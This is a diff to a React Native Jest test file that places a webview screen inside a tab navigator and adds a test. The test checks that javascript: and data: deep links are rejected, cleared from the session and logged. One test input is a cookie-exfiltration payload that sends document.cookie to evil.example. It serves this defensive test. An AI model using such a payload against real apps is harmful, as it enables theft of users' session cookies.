@@ -1,8 +1,11 @@
+import { createBottomTabNavigator } from '@react-navigation/bottom-tabs';
+import { NavigationContainer } from '@react-navigation/native';
 import { act, render } from '@testing-library/react-native';
 import { useEffect } from 'react';
 import { SafeAreaProvider } from 'react-native-safe-area-context';
 import type { NavigationItem } from '../config/types';
 import { EventBus } from '../state/EventBus';
+import { Logger } from '../storage/Logger';
 import { ScreenSessionProvider, useScreenSession } from '../state/ScreenSessionProvider';
 import { pressHardwareBack, trackBackHandler } from '../../test/backHandler';
 import { fakeWebViews } from '../../test/FakeWebView';
@@ -16,6 +19,8 @@ jest.mock('../config/accessors', () => ({
   useAdvancedSettings: () => ({}),
   useBottomNavigation: () => ({ bottomNavigation: [], showLabel: undefined }),
 }));
+
+const Tabs = createBottomTabNavigator();
 
 const HOME = 'https://shop.example/';
 const SALE = 'https://shop.example/collections/sale';
@@ -37,11 +42,16 @@ function renderTab(item: Partial<NavigationItem> = {}) {
     url: HOME,
     ...item,
   };
+  // In a tab navigator as in the app: the screen asks it whether its tab is on screen.
   return render(
     <SafeAreaProvider>
       <ScreenSessionProvider>
         <SessionProbe />
-        <WebviewScreen screen={screen} />
+        <NavigationContainer>
+          <Tabs.Navigator screenOptions={{ headerShown: false }}>
+            <Tabs.Screen name={screen.id}>{() => <WebviewScreen screen={screen} />}</Tabs.Screen>
+          </Tabs.Navigator>
+        </NavigationContainer>
       </ScreenSessionProvider>
     </SafeAreaProvider>,
   );
@@ -148,5 +158,21 @@ describe('WebviewScreen', () => {
     act(() => EventBus.emit('accountUpdated'));
     act(() => jest.advanceTimersByTime(1000));
     expect(fakeWebViews.mountCount()).toBe(1);
+  });
+
+  it.each([
+    ['javascript:', 'javascript:fetch("https://evil.example/?c="+document.cookie)'],
+    ['data:', 'data:text/html,<h1>hi</h1>'],
+  ])('never shows a %s deep link, and drops it from the session', (scheme, link) => {
+    const log = jest.spyOn(Logger, 'log').mockImplementation(() => {});
+    renderTab();
+    page().fire.loadProgress(0.6);
+
+    act(() => probe.session.setScreenDeeplink('home', link));
+
+    expect(source()).toBe(HOME);
+    expect(fakeWebViews.mountCount()).toBe(1);
+    expect(probe.session.getScreenDeeplink('home')).toBe('');
+    expect(log).toHaveBeenCalledWith('Deep link for tab', 'home', 'is not a web address:', scheme);
   });
 });
